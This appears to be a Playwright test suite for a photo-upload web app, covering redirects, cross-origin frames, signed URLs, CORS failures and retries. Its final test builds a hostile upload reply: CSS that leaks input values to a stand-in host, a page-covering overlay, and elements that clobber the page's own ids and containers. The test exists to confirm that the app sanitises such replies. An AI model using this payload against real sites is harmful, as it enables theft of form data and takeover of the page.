import { createServer, type IncomingMessage, type ServerResponse } from "node:http";
import type { AddressInfo } from "node:net";
import { expect, type Frame, type Page, test } from "@playwright/test";
import type { RunningDemoServer } from "../demo/server";
import {
  answerBox,
  box,
  confirmDirectLink,
  expectCheckedIn,
  logLines,
  logOn,
  openApp,
  openHostedPage,
  screensSettled,
  service,
  startForeignServer,
} from "./fixtures";

/** Waits until the landing screen takes taps and the demo project page is up. */
async function settled(page: Page, frame: Frame): Promise<Frame> {
  await expect(page.locator("[data-screen=landing]")).toHaveCSS("pointer-events", "auto");
  await expect(frame.locator("#req-photo")).toBeVisible();
  return frame;
}

/** Takes a photo on the capture sheet once the camera is live. */
async function shoot(page: Page, frame: Frame): Promise<void> {
  await frame.click("#req-photo");
  await takePhoto(page);
}

const KEYS = { PGROUP: "ONDEMAND", cKey: "TRIAL", vKey: "55", qn_step: "q2a" };

/** Takes the photo a page asked for once the camera is live. */
async function takePhoto(page: Page): Promise<void> {
  await expect(page.locator("#capture-shutter")).toBeEnabled();
  await page.click("#capture-shutter");
  await expect(page.locator("#capture-sheet")).toHaveCount(0);
}

/** The demo project page on another origin, with uploads going to `uploadUrl`. */
async function projectOn(page: Page, uploadUrl: string): Promise<Frame> {
  const frame = await settled(page, await openHostedPage(page, service("/demo/project.html?p=alpha")));
  await page.evaluate((u) => localStorage.setItem("upload_url", u), uploadUrl);
  return frame;
}

/** An upload address of the test's own: it reads each request whole, notes its address as sent, and answers with `reply`. */
async function uploadServer(reply: (req: IncomingMessage, res: ServerResponse, n: number) => void) {
  const seen: { url: string; bytes: number }[] = [];
  const server = createServer((req, res) => {
    // A preflight, or the outbox asking whether the address answers again.
    if (req.method === "OPTIONS" || req.method === "HEAD") {
      res
        .writeHead(204, {
          "access-control-allow-origin": "*",
          "access-control-allow-methods": "POST",
        })
        .end();
      return;
    }
    let bytes = 0;
    req.on("data", (c: Buffer) => {
      bytes += c.length;
    });
    req.on("end", () => {
      seen.push({ url: req.url ?? "", bytes });
      reply(req, res, seen.length);
    });
  });
  await new Promise<void>((ok) => server.listen(0, "127.0.0.1", ok));
  return {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    seen,
    close: () => server.close(),
  };
}

test.describe("a hosted address that redirects to another origin", () => {
  let foreign: RunningDemoServer;
  test.beforeAll(async () => {
    foreign = await startForeignServer();
  });
  test.afterAll(() => foreign.close());

  test("the page it led to gets the preview, progress, reply and check-in", async ({ page, context }) => {
    await context.setGeolocation({ latitude: 22.3193, longitude: 114.1694, accuracy: 15 });
    const landed = `${foreign.servicesUrl}demo/project.html?p=alpha`;
    const moved = service(`/demo/moved?to=${encodeURIComponent(landed)}`);
    expect(new URL(landed).origin).not.toBe(new URL(moved).origin);
    await openApp(page);
    await logOn(page, "linky");
    const frame = await settled(page, await confirmDirectLink(page, moved, landed));
    await page.evaluate((u) => localStorage.setItem("upload_url", u), service("/demo/upload"));
    const log = logLines(page);

    await shoot(page, frame);
    await expect(frame.locator(".file_upload_container img.tarvex_image")).toHaveAttribute(
      "src",
      new RegExp(`^blob:${new URL(landed).origin}/`),
    );
    await expect(frame.locator(".file_upload_container_progress")).toHaveText("100%");
    await expect(frame.locator(".demo-upload-reply")).toContainText("vKey 55");
    expect(log).toContain("Code = 200");

    await frame.click("#req-geo");
    await expectCheckedIn(page, frame);
  });
});

test.describe("a frame that moves on to another site while a reply is on its way", () => {
  let foreign: RunningDemoServer;
  test.beforeAll(async () => {
    foreign = await startForeignServer();
  });
  test.afterAll(() => foreign.close());

  test("the next site gets its own results and none of the first page's", async ({ page }) => {
    let releaseFirst = () => {};
    const server = await uploadServer((_req, res, n) => {
      const answer = () =>
        res.writeHead(200, { "access-control-allow-origin": "*" }).end(`<p class="reply">reply ${n}</p>`);
      if (n === 1) releaseFirst = answer;
      else answer();
    });
    try {
      const first = await openHostedPage(page, service("/demo/test/trusted-types.html"));
      await page.evaluate((u) => localStorage.setItem("upload_url", u), `${server.origin}/up`);
      const log = logLines(page);
      await first.evaluate((m) => parent.postMessage(m, "*"), {
        action: "callImage",
        key: KEYS,
        request_id: "A1",
      });
      await takePhoto(page);
      await expect.poll(() => server.seen.length).toBe(1);

      // The frame's page goes to another site, which asks for something of its own.
      const nextUrl = `${foreign.servicesUrl}demo/test/trusted-types.html`;
      await first.evaluate((u) => {
        location.href = u;
      }, nextUrl);
      await expect.poll(() => page.frame({ url: nextUrl })?.locator("#events").count()).toBe(1);
      const other = page.frame({ url: nextUrl })!;
      await other.evaluate((m) => parent.postMessage(m, "*"), {
        action: "callImage",
        key: KEYS,
        request_id: "B1",
      });
      await takePhoto(page);
      await expect(other.locator(".file_upload_container_data .reply")).toHaveText("reply 2");

      releaseFirst();
      await expect.poll(() => log.some((l) => l.includes("not delivered"))).toBe(true);
      await expect(other.locator(".file_upload_container_data .reply")).toHaveText(["reply 2"]);
      await expect(other.locator(".file_upload_container img.tarvex_image")).toHaveCount(1);
      const told = await other.evaluate(() =>
        [...document.querySelectorAll("#events li")].map((li) => JSON.parse(li.textContent!).request_id),
      );
      expect(told.length).toBeGreaterThan(0);
      expect(told.every((id) => id === "B1")).toBe(true);
    } finally {
      server.close();
    }
  });
});

test("a signed upload address reaches its server byte for byte", async ({ page }) => {
  const server = await uploadServer((_req, res) =>
    res.writeHead(200, { "access-control-allow-origin": "*" }).end("<p>stored</p>"),
  );
  try {
    const path = "/up?X-Amz-Signature=ab%2Bcd%3D%3D&note=a%20b";
    // A lone per-cent sign and a blank are still escaped, as any address's are.
    const frame = await projectOn(page, `${server.origin}${path}&rate=100%&who=a b`);
    await shoot(page, frame);
    await expect(frame.locator(".file_upload_container_data")).toContainText("stored");
    expect(server.seen.map((s) => s.url)).toEqual([`${path}&rate=100%25&who=a%20b`]);
  } finally {
    server.close();
  }
});

test("a file whose reply the app may not read is told as a lost connection and goes again by itself", async ({
  page,
}) => {
  // The preflight lets the app send; the reply to the upload itself does not let it read. From
  // the page no answer began: it cannot be told from a connection lost before the answer.
  const server = await uploadServer((_req, res) => res.writeHead(200).end("<p>stored</p>"));
  try {
    const frame = await projectOn(page, `${server.origin}/up`);
    const log = logLines(page);
    await shoot(page, frame);
    await expect(box(page)).toContainText("An error has occurred: Code = 3");
    await answerBox(page);
    expect(server.seen[0]!.bytes).toBeGreaterThan(1000);
    expect(log).not.toContain("upload error: the answer began but was lost; the server may have the file");
    // Never stopped: the outbox sees the address answer and sends it again, as it was sent first.
    await expect.poll(() => server.seen.length).toBeGreaterThanOrEqual(2);
    expect(server.seen[1]!.bytes).toBe(server.seen[0]!.bytes);
    await screensSettled(page);
    await page.click("#outbox-badge");
    const item = page.locator("[data-screen=outbox] .outbox-item");
    await expect(item.locator(".tx-outbox-state")).toContainText("no connection (code 3)");
    await expect(item).not.toHaveAttribute("data-state", "failed");
  } finally {
    server.close();
  }
});

test("an upload server's reply cannot restyle the page, stand for its fields or plant containers", async ({
  page,
}) => {
  const hostile =
    '<style>@import url("https://x.example/a.css"); input[value^="O"]{background:url(https://x.example/O)}</style>' +
    '<div style="position:fixed;inset:0;z-index:99999;background:#c00" id="key-PGROUP" name="key-vKey" class="takeover">taken</div>' +
    '<div class="file_upload_container_data"></div><div class="file_upload_container_progress"></div>' +
    '<p class="demo-upload-reply">Received <b>it</b> <a href="https://uploads.example/1">open</a>' +
    '<img src="https://uploads.example/1.jpg" alt="thumb" width="40"></p>';
  const server = await uploadServer((_req, res, n) =>
    res.writeHead(200, { "access-control-allow-origin": "*" }).end(n === 1 ? hostile : `<i>reply ${n}</i>`),
  );
  try {
    const frame = await projectOn(page, `${server.origin}/up`);
    await shoot(page, frame);
    const data = frame.locator(".file_upload_container_data");
    await expect(data.locator("a[href='https://uploads.example/1']")).toHaveText("open");
    await expect(data.locator("img[src='https://uploads.example/1.jpg']")).toHaveCount(1);
    await expect(data.locator("p.demo-upload-reply")).toHaveCount(1);
    expect(await data.evaluate((d) => d.querySelectorAll("style, [style], [id], [name]").length)).toBe(0);
    await expect(data.locator(".takeover")).toHaveText("taken");
    // The page's own field is still the one its id names, and the page's buttons still take taps.
    expect(await frame.evaluate(() => document.getElementById("key-PGROUP")?.localName)).toBe("input");
    await expect(frame.locator(".file_upload_container_data")).toHaveCount(1);
    await expect(frame.locator(".file_upload_container_progress")).toHaveCount(1);
    await screensSettled(page);
    await shoot(page, frame);
    await expect(frame.locator("i")).toHaveText(["reply 2"]);
  } finally {
    server.close();
  }
});
